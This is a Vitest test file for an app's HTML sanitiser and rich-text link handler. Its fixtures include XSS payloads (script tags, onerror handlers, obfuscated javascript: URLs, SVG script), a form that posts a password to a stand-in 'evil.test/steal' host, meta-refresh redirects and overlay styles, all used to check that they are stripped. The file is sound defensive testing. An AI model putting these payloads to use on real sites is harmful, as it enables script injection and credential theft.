// @vitest-environment jsdom
// DOMPurify does not support happy-dom: its results there are not what a browser gives.
import { afterEach, describe, expect, it } from 'vitest'
import { openRichTextLink, sanitizeHtml } from './html'
import { createTestNative, getNative, setNative } from './native'

const FORBIDDEN = 'form, input, button, textarea, select, style, iframe, object, embed, script, svg, math, link, meta, base'

function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

/** Every way found in the output that could post, run, restyle or move the app. */
function dangers(box: HTMLElement): string[] {
  const found = [...box.querySelectorAll(FORBIDDEN)].map((el) => `<${el.tagName.toLowerCase()}>`)
  for (const el of box.querySelectorAll('*')) {
    for (const { name, value } of el.attributes) {
      if (name.startsWith('on') || ['action', 'formaction', 'srcset', 'class', 'id', 'target'].includes(name) || name.startsWith('data-') || name.startsWith('aria-')) {
        found.push(`${name}=`)
      }
      if (name === 'style' && /position|url|expression|margin|display|z-index|opacity|transform/i.test(value)) found.push(`style=${value}`)
      if ((name === 'src' || name === 'href') && /^\s*(javascript|data|vbscript|blob|file):/i.test(value)) found.push(`${name}=${value}`)
    }
  }
  return found
}

describe('sanitizeHtml', () => {
  const hostile: [string, string][] = [
    ['a form posting elsewhere with a password field', '<form action="https://evil.test/steal" method="post"><input type="password" name="p"><button formaction="https://evil.test/x">登录</button></form>'],
    ['controls outside a form', '<textarea>x</textarea><select><option>1</option></select><input type="submit"><button>确定</button>'],
    ['a style sheet hiding the app', '<style>.k-app{display:none}</style><p>正文</p>'],
    ['a full-screen fixed layer', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">遮挡</div>'],
    ['position hidden among allowed properties', '<p style="color:red;position : absolute;top:0">x</p>'],
    ['a position smuggled into a colour value', '<p style="color: red;position:fixed">x</p><p style="color: red/**/;position:fixed">y</p>'],
    ['a background picture', '<p style="background:url(https://evil.test/t.png)">x</p>'],
    ['the app\'s own full-screen classes', '<div class="van-overlay k-titlebar" id="app">x</div>'],
    ['embedded frames and plug-ins', '<iframe src="https://evil.test"></iframe><object data="x.swf"></object><embed src="x.swf">'],
    ['scripts and handlers', '<script>alert(1)</script><img src="/a.png" onerror="alert(1)"><p onclick="alert(1)">x</p>'],
    ['script addresses', '<a href="javascript:alert(1)">x</a><a href=" jav&#x09;ascript:alert(1)">y</a><img src="javascript:alert(1)">'],
    ['data and blob pictures', '<img src="data:image/png;base64,AAAA"><img src="blob:https://x/1"><img src="da\nta:image/png;base64,AAAA">'],
    ['a srcset picking a picture elsewhere', '<img src="/ok.png" srcset="data:image/png;base64,AAAA 2x">'],
    ['svg and maths markup', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg><math><mi>x</mi></math>'],
    ['a base or meta changing where links go', '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test">'],
    ['links that would take over the window', '<a href="https://evil.test" target="_top">x</a><a href="/pages/user/index" target="_self">y</a>'],
    ['attributes that label or tag app controls', '<span aria-label="返回" data-testid="content" role="button">x</span>'],
  ]
  it.each(hostile)('leaves nothing dangerous of %s', (_name, input) => {
    const out = parse(sanitizeHtml(input))
    expect(dangers(out)).toEqual([])
  })

  it('keeps reading markup: text, headings, lists, tables, line breaks, emphasis, pictures and links', () => {
    const input =
      '<h2>标题</h2><p>第一行<br>第二行 <strong>粗</strong><em>斜</em><b>b</b><i>i</i><u>u</u></p>' +
      '<ul><li>一</li></ul><ol><li>二</li></ol>' +
      '<table><thead><tr><th colspan="2">表头</th></tr></thead><tbody><tr><td>1</td><td>2</td></tr></tbody></table>' +
      '<img src="https://cdn.test/a.png" alt="图"><img src="/static/b.png"><img src="c.png"><a href="https://site.test/x?a=1">链接</a>'
    expect(sanitizeHtml(input)).toBe(input)
  })

  it.each([
    ['text styling survives, rebuilt', '<p style="color:#f00;text-align:center;font-weight:bold">x</p>', '<p style="color: #f00; text-align: center; font-weight: bold">x</p>'],
    ['a picture keeps its size', '<img src="/a.png" style="width:100%;height:120px">', '<img src="/a.png" style="width: 100%; height: 120px">'],
    ['size is for pictures only', '<div style="width:2000px;height:3000px" width="2000">x</div>', '<div>x</div>'],
    ['nothing allowed leaves no style attribute', '<p style="position:fixed;top:0">x</p>', '<p>x</p>'],
    ['an important colour is dropped', '<p style="color:red !important">x</p>', '<p>x</p>'],
    ['a refused link stays as text', '<a href="mailto:a@b.test">邮件</a><a href="/pages/user/index">站内</a>', '<a>邮件</a><a>站内</a>'],
    ['a refused picture goes', '<p>前<img src="data:image/png;base64,AAAA">后</p>', '<p>前后</p>'],
    ['forbidden controls leave their text', '<form><button>按钮字</button></form>', '按钮字'],
    ['a style sheet leaves no text', '<style>p{color:red}</style><p>正文</p>', '<p>正文</p>'],
  ])('%s', (_name, input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  it.each([[undefined], [null], [42], [{}], ['']])('gives an empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})

describe('openRichTextLink', () => {
  const before = getNative()
  afterEach(() => setNative(before))

  function click(html: string): { native: ReturnType<typeof createTestNative>; prevented: boolean } {
    const native = createTestNative()
    setNative(native)
    const box = parse(sanitizeHtml(html))
    document.body.appendChild(box)
    box.addEventListener('click', openRichTextLink)
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    box.querySelector('[data-hit], em, a, p')?.dispatchEvent(event)
    box.remove()
    return { native, prevented: event.defaultPrevented }
  }

  it.each([
    ['an https link opens outside the app', '<a href="https://site.test/a b">x</a>', ['https://site.test/a%20b']],
    ['a tap on text inside a link still opens it', '<a href="http://site.test/"><em>x</em></a>', ['http://site.test/']],
    ['a refused address opens nothing', '<a href="javascript:alert(1)">x</a>', []],
    ['a link within the app opens nothing', '<a href="#/pages/user/index">x</a>', []],
  ])('%s, and the window does not follow', (_name, html, opened) => {
    const { native, prevented } = click(html)
    expect(native.calls.filter((c) => c.name === 'openInBrowser').map((c) => c.args[0])).toEqual(opened)
    expect(prevented).toBe(true)
  })

  it('leaves a tap on plain text alone', () => {
    const { native, prevented } = click('<p>正文</p>')
    expect(native.calls).toEqual([])
    expect(prevented).toBe(false)
  })
})
